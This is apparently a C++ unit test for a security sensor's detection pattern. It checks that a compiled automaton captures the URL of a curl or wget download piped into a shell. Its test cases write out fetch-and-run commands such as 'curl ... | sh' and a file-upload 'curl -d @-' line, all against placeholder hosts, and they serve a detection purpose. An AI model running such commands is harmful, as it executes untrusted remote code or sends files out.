// The content pack's URL capture: ConfigZero's StringDfa record carries the
// automaton of pack/url-capture.re as compiled (so the readable source is
// what the sensor runs), and that automaton finds the URL of a download
// piped into a shell, and nothing in command lines that do not pipe one.

#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <sstream>
#include <string>
#include <vector>

#include "detect/dfa/dfa_entry.h"
#include "detect/dfa/dfa_input.h"
#include "detect/dfa/dfa_pages.h"
#include "sim/content/regex_compiler.h"

namespace {

std::string ReadText(const std::string &path)
{
    std::ifstream in(path);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// The bytes of a qvconf data block made of hex items.
std::vector<uint8_t> HexBlock(const std::string &source, const std::string &name)
{
    const size_t start = source.find("data " + name + " {");
    if (start == std::string::npos) {
        return {};
    }
    const size_t end = source.find('}', start);
    std::vector<uint8_t> bytes;
    std::istringstream lines(source.substr(start, end - start));
    std::string line;
    while (std::getline(lines, line)) {
        const size_t open = line.find("hex \"");
        if (open == std::string::npos) {
            continue;
        }
        std::istringstream digits(line.substr(open + 5, line.rfind('"') - open - 5));
        std::string pair;
        while (digits >> pair) {
            bytes.push_back(static_cast<uint8_t>(std::stoul(pair, nullptr, 16)));
        }
    }
    return bytes;
}

std::vector<uint8_t> CompilePackPattern()
{
    std::string pattern = ReadText(std::string(QV_CONTENT_PACK_SOURCE) + "/url-capture.re");
    while (!pattern.empty() && (pattern.back() == '\n' || pattern.back() == '\r')) {
        pattern.pop_back();
    }
    qvsim::RegexBlobOptions options;
    options.Alphabet = qvsim::RegexAlphabet::Utf16Units;
    options.Captures = true;
    std::vector<uint8_t> blob;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_TRUE(qvsim::CompileRegexCaptureBlob(pattern, options, &blob, &report, &error)) << error;
    EXPECT_EQ(report.CaptureCount, 1u);
    return blob;
}

class PackUrlCaptureTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_EQ(DfaInterpolationAllocatorInitialize(), 0);
        ASSERT_EQ(DfaPrefilterInitialize(), 0);
    }
    void TearDown() override
    {
        DfaPrefilterUninitialize();
        DfaInterpolationAllocatorUninitialize();
    }

    // The captured text, or "<none>" without a match.
    static std::u16string Capture(const std::vector<uint8_t> &blob, const std::u16string &text)
    {
        SIZED_WIDE_BUFFER b{static_cast<ULONG>(2 * text.size()),
                            reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(const_cast<char16_t *>(text.data()))};
        const void *strings[] = {&b};
        DfaInputStrings in{DfaInputLargeString, DfaInputValid, 1, strings};
        DfaCapture capture{};
        DfaMatchResult r{};
        r.Flags = DfaResultPrepared;
        r.CaptureSlotCount = 1;
        r.Captures = &capture;
        EXPECT_EQ(DfaFindMatchLargeString(&in, reinterpret_cast<const DfaHeader *>(blob.data()), &r), 0);
        if ((r.Flags & DfaResultMatched) == 0 || capture.StartOffset == 0xFFFFFFFF) {
            return u"<none>";
        }
        return text.substr(capture.StartOffset, capture.EndOffset - capture.StartOffset);
    }
};

TEST_F(PackUrlCaptureTest, ConfigZeroCarriesTheCompiledSource)
{
    const std::vector<uint8_t> blob = CompilePackPattern();
    ASSERT_FALSE(blob.empty());
    const std::string configuration = ReadText(std::string(QV_CONFIG_SOURCE_DIR) + "/configzero.qvconf");
    EXPECT_EQ(HexBlock(configuration, "urlcapture_dfa"), blob)
        << "recompile sim/content/pack/url-capture.re with `qvdfac --alphabet utf16 --captures` and replace "
           "ConfigZero's urlcapture_dfa block";
    // The record's automaton size is the blob's.
    EXPECT_NE(configuration.find("u32 " + std::to_string(blob.size()) + " ptr urlcapture_dfa"), std::string::npos);
}

TEST_F(PackUrlCaptureTest, CapturesTheUrlOfADownloadPipedIntoAShell)
{
    const std::vector<uint8_t> blob = CompilePackPattern();
    ASSERT_FALSE(blob.empty());
    struct Case {
        std::u16string CommandLine;
        std::u16string Url;
    };
    const Case cases[] = {
        {u"sh -c curl -s http://127.0.0.1:28480/x | sh", u"http://127.0.0.1:28480/x"},
        {u"bash -c curl -fsSL https://example.test/i.sh|bash", u"https://example.test/i.sh"},
        {u"sh -c wget -O- http://h/a.sh | bash", u"http://h/a.sh"},
        {u"sh -c wget -q -O - https://h/b | /bin/sh -s", u"https://h/b"},
        // The first URL of the download, the rest of its options skipped.
        {u"sh -c curl http://a/1 -o /dev/stdout | sh", u"http://a/1"},
        {u"sh -c curl -s http://a/x -o f", u"<none>"},       // no pipe
        {u"sh -c curl -s http://a/x | tee f", u"<none>"},    // piped, not into a shell
        {u"sh -c curl -s http://a/x | shred", u"<none>"},    // a word starting with sh
        {u"sh -c echo http://a/x | sh", u"<none>"},          // no download
        {u"sh -c curl -s ftp://a/x | sh", u"<none>"},        // not HTTP
        {u"sh -c cat f | curl -d @- http://a/x", u"<none>"}, // the download after the pipe
        {u"", u"<none>"},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(Capture(blob, c.CommandLine), c.Url) << std::string(c.CommandLine.begin(), c.CommandLine.end());
    }
}

} // namespace
